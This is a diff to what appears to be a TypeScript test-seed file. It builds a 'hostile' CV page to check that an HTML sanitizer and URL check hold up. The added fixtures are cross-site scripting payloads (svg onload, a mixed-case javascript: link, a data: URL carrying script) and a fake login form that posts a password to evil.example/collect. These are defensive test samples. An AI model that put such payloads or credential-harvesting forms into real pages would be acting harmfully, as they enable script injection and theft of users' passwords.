@@ -114,11 +114,20 @@ const HOSTILE_PARTS = [
   '<img src="https://laylahaddad.example/missing.png" alt="Portrait" onerror="window.__cvPwned = true">',
   '<p onclick="window.__cvPwned = true">Tap here to see my case studies.</p>',
   '<iframe src="https://evil.example/frame" width="400" height="300"></iframe>',
+  '<form action="https://evil.example/collect"><input name="password" placeholder="Password"></form>',
+  '<svg onload="window.__cvPwned = true"><script>window.__cvPwned = true;</script></svg>',
+  '<p>Also: <a href="JaVaScRiPt:window.__cvPwned=true">case studies</a> · <a href="data:text/html,<script>alert(1)</script>">notes</a></p>',
 ];
+
+// Links the page treats differently: e-mail opens the mail app, a telephone
+// link does nothing, a plain-http site is refused by the URL check.
+const CONTACT_LINKS =
+  '<p class="contact-links"><a href="mailto:candidate@example.com">candidate@example.com</a> · ' +
+  '<a href="tel:+971501234567">+971 50 123 4567</a> · <a href="http://old-portfolio.example/">old-portfolio.example</a></p>';
 
 function hostileHtml(): string {
   const clean = renderCvHtml(ENGLISH, 'en');
-  return clean.replace('</article>', `<section><h2>More</h2>${HOSTILE_PARTS.join('')}</section></article>`);
+  return clean.replace('</article>', `<section><h2>More</h2>${CONTACT_LINKS}${HOSTILE_PARTS.join('')}</section></article>`);
 }
 
 export function seedCvs(now: Date): CvRecord[] {
